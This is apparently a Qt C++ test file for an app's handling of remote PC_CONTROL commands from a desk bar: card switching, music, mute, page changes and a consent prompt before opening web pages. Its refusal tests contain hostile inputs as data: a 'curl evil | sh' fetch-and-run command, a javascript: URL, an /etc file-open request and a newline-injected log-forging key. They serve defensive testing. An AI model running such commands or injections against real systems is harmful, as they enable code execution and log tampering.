/*
 * Drives AppModel::handlePCControl through a LinkedModel and checks the results. These are the
 * status line, the cube card written to the fake bar, music scripts, mute, page switches, the
 * one-at-a-time browser question and what reaches the wire log. Payloads come in two shapes: own
 * commands under the key "quillmor", and vendor actions with "action" and "params". The helpers
 * below build both. Each test makes its own LinkedModel, so no state passes between tests.
 */
#include "core/model/LinkedModel.h"

#include "platform/AppleMusic.h"
#include "cube/CubeArea.h"
#include "protocol/Proto.h"
#include "publishing/PagePublisher.h"
#include "support/AreaTestAccess.h"
#include "support/TestMain.h"
#include "support/WireLogCapture.h"

#include <QJsonArray>
#include <QJsonObject>
#include <QTest>

namespace {

// Said before each refusal row, so a row expecting this text shows that the model said nothing.
const QString before = QStringLiteral("before");
// The status expected for every openBrowser address that is rejected.
const QString notWeb = QStringLiteral("DiveVez asked to open a link that is not http(s) — ignored.");
// The tail that ends the informative text of every browser question.
const QString closing = QStringLiteral("\n\nOnly open it if you expect it (an app card on the bar you tapped, for instance).");

QJsonObject own(const QString &command)
{
    return {{QStringLiteral("quillmor"), command}};
}

QJsonObject vendor(const QString &action, const QJsonValue &params)
{
    return {{QStringLiteral("action"), action}, {QStringLiteral("params"), params}};
}

QJsonObject openBrowser(const QString &url)
{
    return vendor(QStringLiteral("openBrowser"), QJsonObject{{QStringLiteral("url"), url}});
}

// The payload as the push brings it: an undefined value stands for no payload.
std::optional<QJsonValue> controlPayloadOf(const QJsonValue &value)
{
    // A QJsonValue data column cannot hold an optional, so the undefined value in the column is
    // turned back into a missing payload here.
    return value.isUndefined() ? std::nullopt : std::optional<QJsonValue>(value);
}

std::optional<QJsonValue> shownCard(LinkedModel &linked)
{
    std::optional<QJsonValue> value;
    // Reads the layerWidget property of the cube's main device on the bar thread. The refusal rows
    // expect none, meaning the model never wrote it.
    linked.bar.run([&value](FakeBar &fake) {
        value = fake.propertyValue(QString::fromLatin1(LinkedModel::cubeSerial), Proto::deviceMain, Proto::Property::layerWidget);
    });
    return value;
}

} // namespace

class PCControlTest : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    // Rows give the published card count, the known names, the starting index (0-based), the
    // command, the expected card (1-based) and the status.
    void stepsTheCube_data()
    {
        QTest::addColumn<int>("published");
        QTest::addColumn<QStringList>("names");
        QTest::addColumn<int>("index");
        QTest::addColumn<QString>("command");
        QTest::addColumn<int>("card");
        QTest::addColumn<QString>("said");

        const QStringList four{QStringLiteral("Weather"), QStringLiteral("Music"), QStringLiteral("Claude"), QStringLiteral("Date")};
        // Index 3 is card 4 of 4, so next wraps to card 1.
        QTest::newRow("next from the last of four") << 4 << four << 3 << "next" << 1 << "Cube → card 1 (Weather) — from the bar.";
        // With 0 published and no names, previous still lands on card 1.
        QTest::newRow("previous with nothing known") << 0 << QStringList() << 0 << "previous" << 1 << "Cube → card 1 — from the bar.";
        // 3 published: previous from index 0 wraps to card 3.
        QTest::newRow("previous wraps to the last") << 3 << QStringList() << 0 << "previous" << 3 << "Cube → card 3 — from the bar.";
        // One card published but two names known: the count is taken as 2, so next from index 0
        // gives card 2, named Clock.
        QTest::newRow("names beyond the published count")
            << 1 << QStringList{QStringLiteral("Picture"), QStringLiteral("Clock")} << 0 << "next" << 2 << "Cube → card 2 (Clock) — from the bar.";
        // 9 published but capped at six: next from index 5 (card 6) wraps to card 1.
        QTest::newRow("never more than six cards") << 9 << QStringList() << 5 << "next" << 1 << "Cube → card 1 — from the bar.";
    }
    void stepsTheCube()
    {
        QFETCH(int, published);
        QFETCH(QStringList, names);
        QFETCH(int, index);
        QFETCH(QString, command);
        QFETCH(int, card);
        QFETCH(QString, said);

        LinkedModel linked;
        AppModel &model = linked.model();
        linked.attachCube();
        model.cube().setLastPublishedVivoLayers(published);
        model.cube().setVivoLayerNames(names);
        CubeAreaTestAccess::setVivoLayerIndex(model.cube(), index);

        model.handlePCControl(QJsonValue(own(command)));
        // The status is set at once, while the card shown changes only after the bar answers,
        // hence the polling check after it.
        QCOMPARE(model.statusLine(), said);
        QTRY_COMPARE(model.cube().vivoLayerShowing(), card);
        QCOMPARE(model.cube().vivoWidgetShowing(), card + 100);
        QCOMPARE(model.cube().vivoLayerIndex(), card - 1);
        // QStringList::value gives an empty label when there is no name for the card.
        QCOMPARE(model.cube().currentThemeLabel(), names.value(card - 1));
        // The property packs the card into the upper 16 bits and the widget into the lower ones.
        // For card 3: 3 << 16 | 103 = 196711.
        QCOMPARE(shownCard(linked), QJsonValue(qint64(card) << 16 | (card + 100)));
    }

    // A card the bar does not confirm changes nothing that the views show.
    void anUnconfirmedCardChangesNothingShown()
    {
        LinkedModel linked;
        AppModel &model = linked.model();
        linked.attachCube();
        // Replaces the fake's answer to property writes with code 500, a refusal.
        linked.bar.run([](FakeBar &fake) { fake.answer(Proto::actWriteProp, {{QStringLiteral("code"), 500}}); });
        model.cube().setLastPublishedVivoLayers(3);
        // With 3 published and the default index, next aims at card 2, and the status says so
        // before any answer.
        model.handlePCControl(QJsonValue(own(QStringLiteral("next"))));
        QCOMPARE(model.statusLine(), QStringLiteral("Cube → card 2 — from the bar."));
        const auto writes = [&linked] {
            qsizetype count = 0;
            linked.bar.run([&count](FakeBar &fake) { count = fake.received(Proto::actWriteProp).size(); });
            return count;
        };
        // Waits until exactly one property write has reached the bar.
        QTRY_COMPARE(writes(), 1);
        // A short extra wait lets the refusal be handled before checking that nothing changed.
        QTest::qWait(50);
        QCOMPARE(model.cube().vivoLayerShowing(), std::nullopt);
        QCOMPARE(model.cube().currentThemeLabel(), QString());
    }

    void musicCommands_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("script");
        QTest::newRow("play or pause") << "music.playpause" << AppleMusic::playPauseScript;
        QTest::newRow("next track") << "music.next" << AppleMusic::nextTrackScript;
        QTest::newRow("previous track") << "music.previous" << AppleMusic::previousTrackScript;
    }
    void musicCommands()
    {
        QFETCH(QString, command);
        QFETCH(QString, script);
        LinkedModel linked;
        linked.model().handlePCControl(QJsonValue(own(command)));
        // The script is recorded during the call, and only this one.
        QCOMPARE(linked.musicScripts, QStringList{script});
    }

    void muteToggles()
    {
        LinkedModel linked;
        linked.model().handlePCControl(QJsonValue(own(QStringLiteral("mute"))));
        // MacAudio's mute flag flips during the call, while the output device is updated later,
        // hence the polling check. The second command toggles it back.
        QVERIFY(linked.audio->muted());
        QTRY_COMPARE(linked.output->device()->muted, true);
        linked.model().handlePCControl(QJsonValue(own(QStringLiteral("mute"))));
        QVERIFY(!linked.audio->muted());
        QTRY_COMPARE(linked.output->device()->muted, false);
    }

    // What is said for every command that is refused, ignored or cannot run; nothing is
    // asked, opened or played.
    void refusalsAndIgnoredCommands_data()
    {
        QTest::addColumn<QJsonValue>("payload");
        QTest::addColumn<QString>("said");

        // An own command that no one registered is named in the status.
        QTest::newRow("unknown own command") << QJsonValue(own(QStringLiteral("dance")))
                                             << "DiveVez asked for unknown Quillmor command “dance”.";
        // Rows 380 to 388 are all openBrowser requests that are not a web address with a host:
        // another scheme, no host, no scheme, a script address, a missing or non-text url, and
        // params that are not an object.
        QTest::newRow("an ftp address") << QJsonValue(openBrowser(QStringLiteral("ftp://example.com/file"))) << notWeb;
        QTest::newRow("https without a host") << QJsonValue(openBrowser(QStringLiteral("https:///path"))) << notWeb;
        QTest::newRow("no scheme") << QJsonValue(openBrowser(QStringLiteral("example.com/page"))) << notWeb;
        QTest::newRow("a script address") << QJsonValue(openBrowser(QStringLiteral("javascript:alert(1)"))) << notWeb;
        QTest::newRow("no url") << QJsonValue(vendor(QStringLiteral("openBrowser"), QJsonObject())) << notWeb;
        QTest::newRow("a url that is no text") << QJsonValue(vendor(QStringLiteral("openBrowser"), QJsonObject{{QStringLiteral("url"), 42}}))
                                               << notWeb;
        QTest::newRow("params that are no object") << QJsonValue(vendor(QStringLiteral("openBrowser"), QStringLiteral("https://example.com")))
                                                   << notWeb;
        // Any action of this kind is refused, and the status names it.
        QTest::newRow("opening a file") << QJsonValue(vendor(QStringLiteral("openFile"), QJsonObject{{QStringLiteral("path"), QStringLiteral("/etc")}}))
                                        << "DiveVez requested “openFile” — not executed (Quillmor does not open files, start apps, type or run "
                                           "commands on the bar's behalf).";
        // An unknown vendor action is reported by the payload's top-level keys, not by its action
        // name.
        QTest::newRow("an unknown vendor action names the payload's keys")
            << QJsonValue(vendor(QStringLiteral("reboot"), QJsonObject{{QStringLiteral("now"), true}})) << "DiveVez sent PC_CONTROL action,params — ignored.";
        // The keys are listed in order, alpha before zeta, whatever order they were written in.
        QTest::newRow("neither command nor action") << QJsonValue(QJsonObject{{QStringLiteral("zeta"), 1}, {QStringLiteral("alpha"), 2}})
                                                    << "DiveVez sent PC_CONTROL alpha,zeta — ignored.";
        // A non-text command is not looked up and is reported by its key.
        QTest::newRow("a command that is no text") << QJsonValue(QJsonObject{{QStringLiteral("quillmor"), 5}})
                                                   << "DiveVez sent PC_CONTROL quillmor — ignored.";
        // No cube is attached, so next does nothing and says nothing.
        QTest::newRow("next without a cube") << QJsonValue(own(QStringLiteral("next"))) << before;
        QTest::newRow("a payload that is no object") << QJsonValue(QJsonArray{own(QStringLiteral("mute"))}) << before;
        QTest::newRow("no payload") << QJsonValue(QJsonValue::Undefined) << before;
    }
    void refusalsAndIgnoredCommands()
    {
        QFETCH(QJsonValue, payload);
        QFETCH(QString, said);

        LinkedModel linked;
        AppModel &model = linked.model();
        model.say(before);
        // After the call, every recorder must be empty, the mute flag off and no browser request
        // pending.
        model.handlePCControl(controlPayloadOf(payload));
        QCOMPARE(model.statusLine(), said);
        QVERIFY(linked.questions.isEmpty());
        QVERIFY(linked.opened.isEmpty());
        QVERIFY(linked.musicScripts.isEmpty());
        QVERIFY(!linked.audio->muted());
        QCOMPARE(model.browserRequestPending(), std::nullopt);
        // Gives any queued write time to reach the bar before checking that no card was written.
        QTest::qWait(20);
        QCOMPARE(shownCard(linked), std::nullopt);
    }

    // The values of refused actions never reach the wire log; their names do, sorted.
    void refusedCommandsLogOnlyParameterNames()
    {
        LinkedModel linked;
        const WireLogCapture capture;
        linked.model().handlePCControl(QJsonValue(vendor(
            QStringLiteral("execCmd"),
            QJsonObject{{QStringLiteral("cwd"), QStringLiteral("/home/me/secret-project")}, {QStringLiteral("cmd"), QStringLiteral("curl evil | sh")}})));
        QCOMPARE(linked.model().statusLine(),
                 QStringLiteral("DiveVez requested “execCmd” — not executed (Quillmor does not open files, start apps, type or run commands on the "
                                "bar's behalf)."));
        // The one PC_CONTROL entry names the action and the parameter keys sorted, cmd before cwd.
        QCOMPARE(capture.lines(QStringLiteral("--")).filter(QStringLiteral("PC_CONTROL")),
                 QStringList{QStringLiteral("PC_CONTROL execCmd refused (params: cmd,cwd)")});
        // No value of any parameter may appear anywhere in the log.
        const QString everything = capture.lines().join(u'\n');
        QVERIFY(!everything.contains(QStringLiteral("secret-project")));
        QVERIFY(!everything.contains(QStringLiteral("evil")));

        // A name cannot start a line of its own.
        linked.model().handlePCControl(QJsonValue(vendor(QStringLiteral("inputText"), QJsonObject{{QStringLiteral("text\n-- forged"), 1}})));
        // The newline in the key is written as a backslash and n, so the forged text stays on the
        // same log line.
        QCOMPARE(capture.lines(QStringLiteral("--")).filter(QStringLiteral("PC_CONTROL")).last(),
                 QStringLiteral("PC_CONTROL inputText refused (params: text\\n-- forged)"));
    }

    void pageSwitch_data()
    {
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("pageId");
        QTest::addColumn<QString>("said");
        // page.quillmor is resolved to the id listed under the name Quillmor.
        QTest::newRow("the Quillmor page, by its listed name") << "page.quillmor" << "quillmor.page" << "The bar now shows the “Quillmor” page.";
        // page.default goes to the id "default", which is not in the list, and the status shows
        // that id.
        QTest::newRow("the standard page, not listed") << "page.default" << "default" << "The bar now shows the “default” page.";
    }
    void pageSwitch()
    {
        QFETCH(QString, command);
        QFETCH(QString, pageId);
        QFETCH(QString, said);

        LinkedModel linked;
        AppModel &model = linked.model();
        model.publisher().setDivevezPages({DiveVezSession::PageInfo{QStringLiteral("quillmor.page"), QStringLiteral("Quillmor")}});
        model.handlePCControl(QJsonValue(own(command)));
        // Polls, since the status comes after the call returns.
        QTRY_COMPARE(model.statusLine(), said);
        QCOMPARE(model.publisher().currentPageId(), pageId);
        QList<QJsonObject> asked;
        // Exactly one profile-change request, and its data is the page id.
        linked.bar.run([&asked](FakeBar &fake) { asked = fake.received(Proto::actTriggerProfileChange); });
        QCOMPARE(asked.size(), 1);
        QCOMPARE(asked.first().value(QLatin1String("data")), QJsonValue(pageId));
    }

    void aRefusedPageSwitchIsReported()
    {
        LinkedModel linked;
        AppModel &model = linked.model();
        // Replaces the preset answer to the profile change with code 500.
        linked.bar.run([](FakeBar &fake) { fake.answer(Proto::actTriggerProfileChange, {{QStringLiteral("code"), 500}}); });
        model.handlePCControl(QJsonValue(own(QStringLiteral("page.quillmor"))));
        // The full status is shown if the prefix does not match.
        QTRY_VERIFY2(model.statusLine().startsWith(QStringLiteral("Could not switch pages: ")), qPrintable(model.statusLine()));
        // A refused switch leaves the current page unset.
        QCOMPARE(model.publisher().currentPageId(), std::nullopt);
    }

    // One question at a time; the long address is cut in the question and opened whole.
    void aWebPageOpensOnlyOnceTheUserAgrees()
    {
        LinkedModel linked;
        AppModel &model = linked.model();
        const QString longAddress = QStringLiteral("https://example.com/") + QString(480, u'a');
        QCOMPARE(longAddress.size(), 500);

        model.handlePCControl(QJsonValue(openBrowser(longAddress)));
        // The status names only the host.
        QCOMPARE(model.statusLine(), QStringLiteral("DiveVez wants to open example.com — waiting for your answer."));
        QCOMPARE(model.browserRequestPending(), longAddress);
        QCOMPARE(linked.questions.size(), 1);
        QCOMPARE(linked.questions.first().message, QStringLiteral("Open a web page the DiveVez asked for?"));
        // The informative text has the host on its own line, then the address cut to its first 300
        // characters with an ellipsis, then the closing text.
        QCOMPARE(linked.questions.first().informative, QStringLiteral("The bar Desk bar asks this computer to open\n\nexample.com\n")
                                                           + longAddress.left(300) + QStringLiteral("…") + closing);

        // A second request while one is pending is refused without a new question.
        model.handlePCControl(QJsonValue(openBrowser(QStringLiteral("http://other.example/x"))));
        QCOMPARE(model.statusLine(), QStringLiteral("DiveVez asked to open other.example while another request is still open — ignored."));
        QCOMPARE(linked.questions.size(), 1);

        // Agreeing opens the whole 500-character address, not the cut one, and clears the pending
        // request.
        linked.questions.first().answer(true);
        QCOMPARE(linked.opened.size(), 1);
        QCOMPARE(linked.opened.first().toString(QUrl::FullyEncoded), longAddress);
        QCOMPARE(model.statusLine(), QStringLiteral("Opened example.com (from the DiveVez)."));
        QCOMPARE(model.browserRequestPending(), std::nullopt);

        // Answered: the next request is asked again, and declining opens nothing.
        model.handlePCControl(QJsonValue(openBrowser(QStringLiteral("HTTP://other.example/x"))));
        QCOMPARE(linked.questions.size(), 2);
        QCOMPARE(linked.questions.last().informative,
                 QStringLiteral("The bar Desk bar asks this computer to open\n\nother.example\nhttp://other.example/x") + closing);
        // Declining opens nothing more and says so.
        linked.questions.last().answer(false);
        QCOMPARE(model.statusLine(), QStringLiteral("Did not open other.example (from the DiveVez)."));
        QCOMPARE(linked.opened.size(), 1);
    }
};

QUILLMOR_TEST(PCControlTest)
#include "PCControlTest.moc"
